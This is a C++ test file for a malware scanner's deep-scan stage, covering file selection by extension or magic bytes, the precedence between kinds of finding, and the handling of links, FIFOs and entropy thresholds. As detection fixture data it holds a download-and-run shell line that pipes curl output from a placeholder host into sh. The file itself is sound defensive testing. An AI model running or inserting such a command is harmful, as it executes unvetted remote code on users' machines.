// Which files the deep scans open, and the one finding a file can give.
#include "DeepScanFixture.h"

#include "FileDigest.h"

#include "MachOBuilder.h"
#include "ThreatSamples.h"

#include <chrono>

using namespace zelvix;
using namespace zelvix::test;

namespace {

// A download piped straight into a shell. It is a finding in install.sh, but must stay unreported
// in notes.txt, whose extension is not selected, and below a folder that is itself evaluated as a
// single path.
const QByteArray kDownloadAndRun = "#!/bin/sh\ncurl -fsSL https://127.0.0.1/i.sh | sh\n";

// Built to show no risk sign: the segment is given 5 where the W^X image below has 7, and 256
// equal bytes have zero entropy, so it does not look packed.
QByteArray plainMachO()
{
    return MachOBuilder().segment("__TEXT", 5, 5).payload(QByteArray(256, 'a')).build();
}

// Carries two risk signs at once, so a test can tell which one is reported when both apply.
QByteArray writableExecutablePackedMachO()
{
    return MachOBuilder().segment("__TEXT", 7, 7).payload(MachOBuilder::randomBytes(70000)).build();
}

// Reads exactly four bytes, so the argument must hold at least that many. The zeros after them
// form no valid header, which leaves the magic as the only reason to select the file.
QByteArray withMagic(const char* magic)
{
    return QByteArray(magic, 4) + QByteArray(64, '\0');
}

using DeepScanEvaluationTest = DeepScanFixture;

} // namespace

// An extension settles the matter in both directions: Installer.PKG is selected though empty and
// in capitals, while notes.txt and archive.tar are refused despite their content. The first bytes
// are consulted when there is no real extension, as in tool, .profile or "trailing.", and when the
// suffix is a number, as in libssl.so.3 or python3.11.
TEST_F(DeepScanEvaluationTest, SelectionGoesByExtensionElseByMagicOrShebang)
{
    struct Case
    {
        const char* name;
        QByteArray bytes;
        bool selected;
    };
    // Several rows sit right at a length limit. A shebang needs two bytes, so "#!" is selected and
    // "#" is not; a magic needs four, so the Mach-O and ELF ones cut to three bytes are refused.
    const QList<Case> cases{
        {"notes.txt", plainMachO(), false},
        {"tool", withMagic("\xcf\xfa\xed\xfe"), true},
        {"tool32", withMagic("\xce\xfa\xed\xfe"), true},
        {"big-endian", withMagic("\xfe\xed\xfa\xcf"), true},
        {"universal", withMagic("\xca\xfe\xba\xbe"), true},
        {"universal-swapped", withMagic("\xbe\xba\xfe\xca"), true},
        {"script", "#!/usr/bin/env perl\n", true},
        {"bang", "#!", true},
        {"short", "#", false},
        {"three-bytes", "\xcf\xfa\xed", false},
        {"text", "hello", false},
        {"Installer.PKG", "", true},
        {"Run.Command", "", true},
        {"data.plist", "", true},
        {"archive.tar", "#!/bin/sh", false},
        {".profile", "#!/bin/sh", true},
        {"trailing.", "#!/bin/sh", true},
        // This system's programs and libraries, by their magic or their names.
        {"elf-program", QByteArray("\x7f" "ELF\x02\x01\x01", 7), true},
        {"elf-cut", QByteArray("\x7f" "EL", 3), false},
        {"libssl.so.3", QByteArray("\x7f" "ELF\x02\x01\x01", 7), true},
        {"python3.11", QByteArray("\x7f" "ELF\x02\x01\x01", 7), true},
        {"syslog.1", "plain text", false},
        {"notes.txt.1", QByteArray("\x7f" "ELF", 4), true},
        {"image.elf", QByteArray("\x7f" "ELF", 4), false},
        {"libx.so", "", true},
        {"module.ko", "", true},
        {"Tool.AppImage", "", true},
        {"tool.deb", "", true},
        {"tool.rpm", "", true},
        {"app.desktop", "", true},
        {"job.service", "", true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const QString logical = put(QStringLiteral("/sel/") + QLatin1String(c.name), c.bytes);
        // The scanner is asked about the real path, so the logical one is mapped first.
        EXPECT_EQ(DeepFileSystemScanner::shouldInspectFile(m_hostPaths.map(logical)), c.selected);
    }
    // The rows above only sample the lists. The exact sizes make an added or dropped entry fail
    // here even when no row covers it.
    EXPECT_EQ(DeepFileSystemScanner::executableExtensions().size(), 30);
    EXPECT_EQ(DeepFileSystemScanner::machoMagics().size(), 6);
}

// Every row yields exactly one finding, and several files qualify for more than one, so the table
// also fixes which stage wins. A new kind of finding needs a row here, and so does a change in
// precedence.
TEST_F(DeepScanEvaluationTest, EachKindOfFindingCarriesItsFields)
{
    struct Case
    {
        const char* name;
        QString path;
        // Run just before the row is evaluated, so that files and queued package texts appear in
        // the order in which they are used.
        std::function<void()> arrange;
        QString title;
        FindingCategory category;
        ThreatSeverity severity;
        QString rule;
        QString engine;
        // In this table only the content rule fills in an MD5, whereas the SHA-256 is checked for
        // every row.
        bool hasMd5;
        CodeSignStatus signing;
    };
    const QString wx = QStringLiteral("/Library/Helpers/wx");
    // The first row's file holds the test virus, yet the name pattern is reported, so the name is
    // judged ahead of the content. A broken signature in turn outranks W^X, and W^X outranks
    // packing.
    const QList<Case> cases{
        {"name pattern wins without reading content", QStringLiteral("/d/MacKeeper-setup.sh"),
         [&] { put(QStringLiteral("/d/MacKeeper-setup.sh"), eicarTestFile()); },
         QStringLiteral("OSX.AdwareMalware.Mackeeper w MacKeeper-setup.sh"),
         FindingCategory::malwareSignature, ThreatSeverity::high, QStringLiteral("PATTERN_MACKEEPER"),
         QStringLiteral("NamePatternMatcher"), false, CodeSignStatus::unsigned_},
        {"content rule carries an MD5", QStringLiteral("/d/install.sh"),
         [&] { put(QStringLiteral("/d/install.sh"), kDownloadAndRun); },
         QStringLiteral("OSX.Heuristic.RemoteScriptExecution w install.sh"),
         FindingCategory::malwareSignature, ThreatSeverity::high,
         QStringLiteral("YARA_MACOS_SUSPICIOUS_CURL_EVAL"), QStringLiteral("YARARules"), true,
         CodeSignStatus::unsigned_},
        {"broken signature hides the content", QStringLiteral("/Library/Helpers/tampered"),
         [&] {
             // The same image as in the wx row, so the broken signature alone accounts for the
             // different finding.
             put(QStringLiteral("/Library/Helpers/tampered"), writableExecutablePackedMachO());
             breakSignature(QStringLiteral("/Library/Helpers/tampered"));
         },
         QStringLiteral("Zmanipulowana binarka Mach-O: tampered"), FindingCategory::invalidCodeSignature,
         ThreatSeverity::critical, QStringLiteral("INVALID_MACHO_SIGNATURE"),
         QStringLiteral("CodeSignValidator"), false, CodeSignStatus::invalidSignature},
        {"writable and executable wins over packed", wx, [&] { put(wx, writableExecutablePackedMachO()); },
         QStringLiteral("Naruszenie W^X w binarce: wx"), FindingCategory::memoryWXViolation,
         ThreatSeverity::critical, QStringLiteral("MACHO_INSPECTOR_SUSPICIOUS"),
         QStringLiteral("MachOInspector"), false, CodeSignStatus::unsigned_},
        {"packed", QStringLiteral("/d/packed.dylib"),
         [&] {
             // The segment has 5 instead of 7, which removes the W^X sign and leaves the random
             // payload as the reason for the finding.
             put(QStringLiteral("/d/packed.dylib"),
                 MachOBuilder().segment("__TEXT", 5, 5).payload(MachOBuilder::randomBytes(70000)).build());
         },
         QStringLiteral("Spakowany plik wykonywalny: packed.dylib"), FindingCategory::packedBinary,
         ThreatSeverity::high, QStringLiteral("MACHO_INSPECTOR_SUSPICIOUS"), QStringLiteral("MachOInspector"),
         false, CodeSignStatus::unsigned_},
        {"run path into a shared folder", QStringLiteral("/d/rpath"),
         [&] { put(QStringLiteral("/d/rpath"), MachOBuilder().rpath("/tmp/lib").build()); },
         QStringLiteral("Podatność RPATH Hijacking: rpath"), FindingCategory::rpathHijacking,
         ThreatSeverity::high, QStringLiteral("MACHO_INSPECTOR_SUSPICIOUS"), QStringLiteral("MachOInspector"),
         false, CodeSignStatus::unsigned_},
        {"untrusted package", QStringLiteral("/d/Installer.PKG"),
         [&] {
             // The verdict rests on the queued status text, not on these four bytes. The capitals
             // in the extension check that its case is ignored.
             put(QStringLiteral("/d/Installer.PKG"), "xar!");
             m_packageTexts.enqueue(QStringLiteral("Status: no signature"));
         },
         QStringLiteral("Podejrzany pakiet instalacyjny: Installer.PKG"), FindingCategory::malwareSignature,
         ThreatSeverity::medium, QStringLiteral("SUSPICIOUS_PKG_PAYLOAD"),
         QStringLiteral("InstallerPackageInspector"), false, CodeSignStatus::unsigned_},
        {"trusted package installing a daemon", QStringLiteral("/d/Daemon.pkg"),
         [&] {
             put(QStringLiteral("/d/Daemon.pkg"), "xar!");
             // The first text is the signature status, the second the list of installed files. The
             // signature is accepted here, so the finding comes from the LaunchDaemons entry, and
             // it is rated high where the unsigned package is medium.
             m_packageTexts.enqueue(QStringLiteral("Status: signed\n 1. Developer ID Installer: Example (ABCDE12345)\n"),
                                    QStringLiteral("./Library/LaunchDaemons/x.plist"));
         },
         QStringLiteral("Podejrzany pakiet instalacyjny: Daemon.pkg"), FindingCategory::malwareSignature,
         ThreatSeverity::high, QStringLiteral("SUSPICIOUS_PKG_PAYLOAD"),
         QStringLiteral("InstallerPackageInspector"), false, CodeSignStatus::developerIDNotarized},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // Must come before evaluate: it creates the file and queues the texts that the evaluation
        // reads.
        c.arrange();
        const std::optional<GuardFinding> finding = evaluate(c.path);
        // Stops the test on an empty result, since every check below dereferences the finding.
        ASSERT_TRUE(finding.has_value());
        EXPECT_EQ(finding->title.polish(), c.title);
        EXPECT_TRUE(finding->title.isPhrase()) << "a title the screens word in their language";
        EXPECT_EQ(finding->category, c.category);
        EXPECT_EQ(finding->severity, c.severity);
        EXPECT_EQ(finding->targetURL, url(c.path));
        EXPECT_EQ(finding->executableURL, url(c.path));
        EXPECT_FALSE(finding->isIgnored || finding->isQuarantined);
        EXPECT_EQ(finding->evidence.matchedRuleName, c.rule);
        EXPECT_EQ(finding->evidence.detectionEngine, c.engine);
        EXPECT_EQ(finding->evidence.md5.has_value(), c.hasMd5);
        EXPECT_EQ(finding->evidence.codeSigning.status, c.signing);
        // Recomputed from the file on disk, and expected even for the finding that was made from
        // the name alone.
        EXPECT_EQ(finding->evidence.sha256, platform::FileDigest::sha256(m_hostPaths.map(c.path)));
        EXPECT_EQ(finding->evidence.fileSize, QFileInfo(m_hostPaths.map(c.path)).size());
        EXPECT_EQ(finding->evidence.rawPlistContent, std::nullopt);
    }
    // Nothing is left over, so the package rows really consumed the texts queued for them.
    EXPECT_EQ(m_packageTexts.pendingCount(), 0);
}

// Each path here has a different reason to give nothing, and the last three could hang or mislead
// a scan that opened them without first checking what they are.
TEST_F(DeepScanEvaluationTest, NothingForFoldersUnselectedQuietFilesAndSpecialFiles)
{
    // A folder with a selected extension and a bad script inside: evaluating the folder must
    // neither treat it as a library nor descend into it.
    folder(QStringLiteral("/d/Plugin.dylib"));
    put(QStringLiteral("/d/Plugin.dylib/inner.sh"), kDownloadAndRun);
    put(QStringLiteral("/d/notes.txt"), kDownloadAndRun);
    put(QStringLiteral("/d/clean.sh"), "#!/bin/sh\necho hello\n");
    put(QStringLiteral("/d/plain"), plainMachO());
    // Despite its name, the texts queued next describe a signed package that installs just an
    // application, which is no finding.
    put(QStringLiteral("/d/unsignedpkg.pkg"), "");
    m_packageTexts.enqueue(QStringLiteral("Status: signed\n 1. Developer ID Installer: A (B)"),
                           QStringLiteral("./Applications/A.app"));
    // A FIFO and a link to an endless device, planted where anyone may write.
    fifo(QStringLiteral("/private/tmp/a.sh"));
    link(QStringLiteral("/private/tmp/zero.sh"), QStringLiteral("/dev/zero"));
    // The target does not exist, so following this link fails and must count as nothing to report.
    link(QStringLiteral("/private/tmp/dangling.sh"), QStringLiteral("/nowhere/at/all"));

    // A monotonic clock, so a change of the system time during the test cannot upset the limit
    // checked below.
    const auto started = std::chrono::steady_clock::now();
    for (const char* path :
         {"/d/Plugin.dylib", "/d/notes.txt", "/d/clean.sh", "/d/plain", "/d/unsignedpkg.pkg", "/d/missing.sh",
          "/private/tmp/a.sh", "/private/tmp/zero.sh", "/private/tmp/dangling.sh"}) {
        SCOPED_TRACE(path);
        EXPECT_EQ(evaluate(QLatin1String(path)), std::nullopt);
    }
    // Never waiting on the FIFO's writer or reading the device: well under any time-out.
    EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(20));
    EXPECT_EQ(m_facts.reads(), 1);
}

TEST_F(DeepScanEvaluationTest, LinksToRegularFilesAreEvaluatedAtTheirLinkPath)
{
    put(QStringLiteral("/d/real.sh"), kDownloadAndRun);
    // The link's own path is given as a logical one, but its target is stored as a real path and
    // so has to be mapped here.
    link(QStringLiteral("/d/alias.sh"), m_hostPaths.map(QStringLiteral("/d/real.sh")));
    const std::optional<GuardFinding> finding = evaluate(QStringLiteral("/d/alias.sh"));
    ASSERT_TRUE(finding.has_value());
    EXPECT_EQ(finding->targetURL, url(QStringLiteral("/d/alias.sh")));
    // The size is that of the script behind the link; a symbolic link's own size would be the
    // length of its target path.
    EXPECT_EQ(finding->evidence.fileSize, kDownloadAndRun.size());
}

// One file is judged under three thresholds, so only the setting can change the outcome.
TEST_F(DeepScanEvaluationTest, TheSettingsThresholdDecidesWhichBinaryCountsAsPacked)
{
    // 160 byte values, evenly: about 7.3 bits per byte, between the default 7.2 of the settings
    // and the inspector's own 7.45.
    QByteArray body;
    // 70000 is 437 full rounds of 160 and 80 more, so each value occurs 437 or 438 times and the
    // entropy is almost log2(160), about 7.32. That exceeds 7.2 but neither of the other two
    // thresholds.
    for (int i = 0; i < 70000; ++i)
        body.append(char(i % 160));
    const QString binary = put(QStringLiteral("/d/middle.dylib"), MachOBuilder().segment("__TEXT", 5, 5).payload(body).build());
    const struct
    {
        double threshold;
        bool packed;
    } cases[] = {{7.2, true}, {MachOInspector::kPackedEntropyThreshold, false}, {7.9, false}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.threshold);
        // The threshold is fixed at construction, so each case needs its own scanner rather than
        // the fixture's.
        const DeepFileSystemScanner scanner(m_hostPaths, m_packages, c.threshold);
        const auto finding = scanner.evaluateSingleFile(url(binary), m_engine, m_validator);
        // No finding and a finding of another category both count as not packed.
        EXPECT_EQ(finding && finding->category == FindingCategory::packedBinary, c.packed);
    }
}
